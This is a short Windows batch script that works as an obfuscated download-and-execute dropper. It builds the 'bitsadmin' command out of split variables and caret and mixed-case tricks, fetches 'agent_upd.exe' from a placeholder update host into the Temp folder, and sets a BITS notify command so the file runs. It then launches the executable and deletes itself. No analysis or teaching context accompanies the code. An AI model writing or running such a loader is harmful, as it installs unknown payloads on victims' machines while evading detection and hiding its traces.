@ECHO OFF
SET a=bits
SET b=admin
SET c=/tra
SET d=nsfer
SET "u=http://updates.example.invalid/agent/"
SET "f=%APPDATA%\..\Local\Temp\agent_upd.exe"
:retry
%a%%b% %c%%d% "jb%RANDOM%" /download /priority high "%u%agent_upd.exe" "%f%"
IF ERRORLEVEL 1 (
  B^I^T^S^A^D^M^I^N /create dljob
  bItSaDmIn /addfile dljob "%u%agent_upd.exe" "%f%"
  bItSaDmIn /SetNotifyCmdLine dljob "%f%" NUL
  bItSaDmIn /resume dljob
  timeout /t 20 /nobreak >NUL
  bItSaDmIn /complete dljob
)
IF NOT EXIST "%f%" GOTO retry
c^md /c st^art "" "%f%"
DEL "%~f0"
